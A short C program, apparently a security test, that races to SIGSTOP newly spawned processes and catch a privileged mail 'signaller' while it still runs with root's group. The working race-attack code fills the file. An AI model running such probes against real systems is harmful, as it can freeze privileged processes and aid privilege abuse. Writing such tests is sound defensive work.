/* What a mail user may run against root's signaller: it stops the newest processes of the
   machine (around the last process number handed out) again and again, as fast as it can; the
   kernel lets it stop only the processes it may signal. It ends once it has stopped a process
   that runs with group 0 (root's signaller, which takes on the user and keeps root's group), or
   after 60 seconds. */
#define _GNU_SOURCE
#include <fcntl.h>
#include <signal.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <time.h>
#include <unistd.h>

/* Whether process pid runs with group 0 (the "Gid:" line of its status: real, effective, saved). */
static int runsWithGroupZero(pid_t pid) {
    char path[64], text[4096];
    snprintf(path, sizeof path, "/proc/%d/status", (int)pid);
    const int fd = open(path, O_RDONLY | O_CLOEXEC);
    if (fd < 0) return 0;
    const ssize_t got = read(fd, text, sizeof text - 1);
    close(fd);
    if (got <= 0) return 0;
    text[got] = '\0';
    const char* line = strstr(text, "\nGid:");
    unsigned long real = 1, effective = 1;
    return line != NULL && sscanf(line + 5, " %lu %lu", &real, &effective) == 2 && real == 0 && effective == 0;
}

int main(void) {
    const int last = open("/proc/sys/kernel/ns_last_pid", O_RDONLY | O_CLOEXEC);
    if (last < 0) return 1;
    const pid_t self = getpid();
    const time_t end = time(NULL) + 60;
    while (time(NULL) < end) {
        char text[32];
        const ssize_t got = pread(last, text, sizeof text - 1, 0);
        if (got <= 0) continue;
        text[got] = '\0';
        const pid_t newest = (pid_t)atoi(text);
        for (pid_t pid = newest - 2; pid <= newest + 2; ++pid) {
            if (pid <= 1 || pid == self || kill(pid, SIGSTOP) != 0) continue;
            if (runsWithGroupZero(pid)) return 0;
        }
    }
    return 2;
}
